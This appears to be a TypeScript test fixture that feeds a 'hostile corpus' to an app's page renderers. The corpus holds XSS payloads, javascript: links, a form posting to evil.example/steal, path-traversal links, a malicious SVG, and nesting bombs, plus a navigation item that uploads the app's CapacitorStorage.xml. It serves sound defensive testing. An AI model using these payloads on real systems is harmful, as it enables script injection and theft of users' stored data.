/*
 * Supplies data to the end-to-end runs: HTML strings in `payloads`, and `renderers` that each wrap
 * such a string into the JSON answer for one page. `throughCorpus` in `hostileRun.ts` pairs one
 * renderer with the whole list, and its route handler calls `reply` anew for the API requests it
 * answers itself. A payload's index is therefore also its case number, its page title and its
 * place in the order of taps. `page` and `outside` add what the answers of kind `page` share,
 * above all the navigation item that leads to the next case. The checks themselves are in
 * `hostileRun.ts`.
 */
import type { JsonObject } from '../src/api/read';

// The hostile corpus: payloads of every family a server's page might carry,
// and the renderers (page kinds and sections) they are put through.

export interface Payload {
  /**
   * Decides how the run treats the case: on `markup` and `path` pages up to three links or buttons
   * are tapped, while `svg` and `nesting` pages are only drawn and checked.
   */
  family: 'markup' | 'path' | 'svg' | 'nesting';
  /**
   * Used as the message of failed assertions, so it should tell one payload from another.
   */
  name: string;
  html: string;
}

/**
 * `n` counts repeats of the whole string, not elements: '<span><b>' at 3,000 opens 6,000 elements.
 * `close` has to list its tags in reverse order of `open`, since it too is repeated as one piece.
 */
const nest = (open: string, close: string, n: number, core: string): string => open.repeat(n) + core + close.repeat(n);
/**
 * U+0301 is a combining accent that stacks on the letter before it, so 'Z' with 5,000 of them is
 * 5,001 characters of text but a single visible glyph cluster.
 */
const marks = (n: number): string => '\u0301'.repeat(n);

/**
 * Order matters: only the case at index 0 gets the accessibility check and the screenshot, so a
 * new payload belongs after the first.
 */
export const payloads: readonly Payload[] = [
  { family: 'markup', name: 'script', html: '<script>top.__pwned = 1</script>text' },
  { family: 'markup', name: 'event handlers', html: '<img src=x onerror="top.__pwned=1"><b onclick="top.__pwned=1">bold</b><details open ontoggle="top.__pwned=1"><summary>s</summary>x</details>' },
  { family: 'markup', name: 'javascript: links', html: '<a href="javascript:top.__pwned=1">tap</a> <a href=" JaVaScRiPt:top.__pwned=1" class="btn">button</a> <a href="go:javascript:top.__pwned=1">go</a>' },
  { family: 'markup', name: 'frames and objects', html: '<iframe src="https://evil.example/"></iframe><object data="https://evil.example/x"></object><embed src="https://evil.example/y"><frame src="https://evil.example/">after' },
  { family: 'markup', name: 'styles', html: '<p style="background:url(https://evil.example/p.png)">styled</p><style>@import "https://evil.example/x.css"; body{background:url(https://evil.example/b.png)}</style><b data-look=\'{"bg":"url(https://evil.example/l.png)","ink":"red;background:url(x)"}\'>look</b>' },
  { family: 'markup', name: 'base, meta and forms off the host', html: '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/"><form action="https://evil.example/steal" method="post"><input name="a" value="1"><button>Send</button></form><a href="//evil.example/x">protocol-relative</a>' },
  { family: 'markup', name: 'parser tricks', html: '<math><mtext><table><mglyph><style><img src=x onerror="top.__pwned=1"></style></mglyph></table></mtext></math><noscript><p title="</noscript><img src=x onerror=top.__pwned=1>"></p></noscript><svg><foreignObject><img src=x onerror="top.__pwned=1"></foreignObject></svg>' },
  { family: 'markup', name: 'unclosed markup', html: '<textarea><b>open<plaintext><!-- never closed' },
  { family: 'path', name: 'dot segments', html: '<a href="/../../x">up</a> <a href="/%2e%2e/%2e%2e/x">encoded</a> <a href="/..%2f..%2fx" class="btn">slashed</a>' },
  { family: 'path', name: 'go: paths out of the interface', html: '<a href="go:/../x">go up</a> <a href="go:/%2e%2e/admin">go encoded</a>' },
  { family: 'svg', name: 'SVG pictures', html: '<img src="/hostile-pictures/evil.svg"><img src="data:image/svg+xml,%3Csvg xmlns=%22http://www.w3.org/2000/svg%22 onload=%22top.__pwned=1%22%3E%3Cscript%3Etop.__pwned=1%3C/script%3E%3C/svg%3E">' },
  { family: 'nesting', name: '400 nested tables', html: nest('<table><tr><td>', '</td></tr></table>', 400, 'core') },
  { family: 'nesting', name: '3,000 nested open folds', html: nest('<details open><summary>s</summary>', '</details>', 3000, 'core') },
  { family: 'nesting', name: '3,000 nested closed folds', html: nest('<details><summary>s</summary>', '</details>', 3000, 'core') },
  { family: 'nesting', name: '3,000 nested inline runs', html: nest('<span><b>', '</b></span>', 3000, 'core') },
  { family: 'nesting', name: 'combining marks', html: Array.from({ length: 100 }, (_, i) => `<p>Z${marks(5000)} ${i}</p>`).join('') },
];

/** The SVG picture the corpus names, as a server would send it. */
export const evilSvg = '<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>top.__pwned = 1</script><rect width="10" height="10"/></svg>';

/**
 * The run finds this item by its label and `tapAround` leaves it out by the same label; the route
 * handler moves to the next payload when `/api/hostile/next` is requested. Changing the label or
 * the path means changing `hostileRun.ts` too.
 */
const next: JsonObject = { group: 'main', label: 'Next case', href: '/hostile/next', method: 'get' };

/** Links and fields a server may put outside the HTML: navigation items, a hint key. */
const outside = (html: string): JsonObject => ({
  hint: 'A hint',
  hint_key: '../../../x',
  navs: [
    next,
    { group: 'main', label: 'Claim reward', href: '/claim', method: 'post', files: { picture: '/data/data/com.duskmere.phone/shared_prefs/CapacitorStorage.xml' } },
    { group: 'util', label: 'Up', href: '/../../x', method: 'get' },
    { group: 'door', label: html.slice(0, 40), href: '/%2e%2e/x', method: 'post', fields: { a: html.slice(0, 40) } },
  ],
});

export interface Renderer {
  /**
   * Ends up in the test's title and in the label of the accessibility check.
   */
  name: string;
  /** The test file that runs it: the whole corpus takes minutes per renderer, so two files share them. */
  file: 'hostile' | 'hostileBlocks';
  /**
   * The title must come back unchanged, because the run waits for it before each check. The answer
   * must also offer 'Next case', or the run stops at the first payload. It goes through
   * `JSON.stringify`, so it holds plain data only.
   */
  reply(title: string, html: string): JsonObject;
}

/**
 * `more` is spread last and wins over the shared keys: a renderer that passed its own `navs` would
 * drop the way on.
 */
const page = (title: string, html: string, more: JsonObject): JsonObject => ({ kind: 'page', path: '/hostile', title, ...outside(html), ...more });

/**
 * The HTML page has to stay first, as `hostile.test.ts` takes `renderers[0]` for its run at 360
 * px. The index also names the screenshots, so adding at the end keeps the existing names.
 */
export const renderers: readonly Renderer[] = [
  {
    name: 'the HTML page',
    file: 'hostile',
    // The way on stands first: no payload can swallow it.
    reply: (title, html) => ({ kind: 'html', path: '/hostile', title, main: `<p><a href="/hostile/next" class="btn">Next case</a></p>${html}`, report: { summary: html, picture: html, page: '/hostile', send: 'Send' } }),
  },
  { name: 'story lines', file: 'hostile', reply: (title, html) => page(title, html, { story: [{ kind: 'state', text: 'x', html }, { kind: 'alert', text: 'x', html }] }) },
  { name: 'the poll and the message of the day', file: 'hostile', reply: (title, html) => page(title, html, { story: [{ kind: 'poll', html }, { kind: 'motd_fold', text: 'x', html }] }) },
  { name: 'text blocks and cards', file: 'hostileBlocks', reply: (title, html) => page(title, html, { blocks: [{ t: 'text', html }, { t: 'card', title: html, note: html, blocks: [{ t: 'text', html }] }, { t: 'links', items: [{ label: 'l', href: '/../x' }] }] }) },
  { name: 'folds and rows of blocks', file: 'hostileBlocks', reply: (title, html) => page(title, html, { blocks: [{ t: 'fold', summary: html, open: true, blocks: [{ t: 'text', html }] }, { t: 'rows', items: [{ title: html, sub: html, value: html, href: 'go:/../x' }] }] }) },
  { name: 'a thread', file: 'hostileBlocks', reply: (title, html) => page(title, html, { blocks: [{ t: 'thread', items: [{ id: 1, who: html, who_href: '/../x', html, text: 'x' }], empty: html }] }) },
  { name: 'the festival strip', file: 'hostile', reply: (title, html) => page(title, html, { fest: { key: html, mark: '✦', mode: 'twinkle', inks: ['#C9A24D', html] }, story: [{ kind: 'holiday', text: 'x', html }] }) },
  {
    name: 'cards nested 300 deep',
    file: 'hostileBlocks',
    reply: (title, html) => {
      let blocks: JsonObject[] = [{ t: 'text', html }];
      // Built from the inside out: i = 0 puts the text in a card, i = 1 puts that card in a fold,
      // and i = 299 makes the outermost block a fold, with 150 of each kind. Every level carries
      // both `title` and `summary`, whichever its kind.
      for (let i = 0; i < 300; i++) blocks = [{ t: i % 2 === 0 ? 'card' : 'fold', title: 'c', summary: 'f', open: true, blocks }];
      return page(title, html, { blocks });
    },
  },
  { name: 'the tale', file: 'hostile', reply: (title, html) => page(title, html, { extra: { tale: { words: { title: html, legend: [html, 'b'] }, svg_app: evilSvg, road_head: html, road: { steps: [{ info: html, now: true }] }, stops: [html], facts: [html] } } }) },
];
